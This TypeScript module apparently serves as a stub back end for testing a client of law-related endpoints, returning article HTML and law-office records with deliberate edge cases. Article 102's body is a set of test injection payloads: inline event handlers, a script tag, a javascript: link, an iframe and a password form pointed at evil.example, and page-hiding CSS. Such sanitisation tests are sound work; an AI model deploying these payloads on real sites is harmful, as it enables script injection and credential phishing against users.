/*
 * Builds the longer replies of the law endpoints: the HTML of an article and the record of an
 * office. Both route their picture and video addresses through own, which makes them absolute for
 * the host the request came in on. Everything is computed from the request and an id or office,
 * with no state kept.
 */
import type { StubRequest } from '../router.ts';

// Article bodies and office pages: HTML as the back-end's editor saves it, with
// line breaks between tags, pictures, a video and, in one article, hostile markup.

export function own(req: StubRequest, path: string): string {
  // Uses the Host header so that the links lead back to the address the client itself used, port
  // included.
  return `http://${req.headers.host ?? '127.0.0.1'}/${path}`;
}

export const OFFICE_CITIES: Record<string, string> = { '320500': '苏州市', '320600': '南通市' };

/**
 * Only article 102 has a body of its own; every other id, known or not, gets the general text at
 * the end.
 */
export function articleBody(req: StubRequest, id: number): string {
  const picture = own(req, 'media/law-article.png');
  if (id === 102) {
    return [
      '<p onclick="alert(1)">在押人员依法享有人身安全、申诉控告等权利。</p>',
      '<script>window.__hacked = true</script>',
      '<img src="x" onerror="window.__hacked = true">',
      `<p><img src="${picture}" alt="权益保障"></p>`,
      '<a href="javascript:window.__hacked = true">点击查看</a>',
      '<iframe src="https://evil.example/"></iframe>',
      '<form action="https://evil.example/"><input name="pwd"><button>提交</button></form>',
      '<style>body { display: none }</style>',
      '<div style="position: fixed; top: 0; left: 0; width: 100%; height: 100%; background: red">遮罩</div>',
      '<p><a href="https://www.court.gov.cn/">中国法院网</a></p>',
    ].join('\n');
  }
  return [
    '<h3>一、会见前的准备</h3>',
    '<p>家属须携带本人身份证原件及与在押人员的关系证明。</p>',
    `<p><img src="${picture}" alt="会见须知"></p>`,
    '<p>二、预约规则：请至少提前一个工作日预约。</p>',
    `<video src="${own(req, 'media/law-intro.mp4')}" autoplay></video>`,
  ].join('\n');
}

export function officeRecord(req: StubRequest, office: { id: number; name: string; cityCode: string }): Record<string, unknown> {
  // The pictures travel as one comma-separated string, not as an array, so an address in it must
  // not contain a comma.
  const pictures = [own(req, 'media/office-1.png'), own(req, 'media/office-2.png')].join(',');
  // The phone number is built from the id padded to three digits: office 11 gives 0512-60118888.
  // The address deliberately holds both kinds of line break.
  const base = {
    id: office.id,
    name: office.name,
    address: `${OFFICE_CITIES[office.cityCode] ?? ''}姑苏区人民路\n100号\r\n律师大厦8楼`,
    consultWx: `law_${office.id}`,
    consultPhone: `0512-6${String(office.id).padStart(3, '0')}8888`,
    introImgUrl: pictures,
    introVideoUrl: own(req, 'media/law-intro.mp4'),
  };
  if (office.id === 11) {
    return {
      ...base,
      website: 'https://www.mingfa-law.example',
      intro: '<p>本所成立于2005年，专注刑事辩护与家事纠纷。</p>\n<p>现有执业律师32名。</p>',
      introHonor: '<p>2023年度优秀律师事务所</p>',
    };
  }
  // The website is the text "null" while introHonor is a real null, so a client meets both forms
  // of an absent value.
  return { ...base, website: 'null', intro: '<p>本所提供公益法律咨询。</p>', introHonor: null };
}
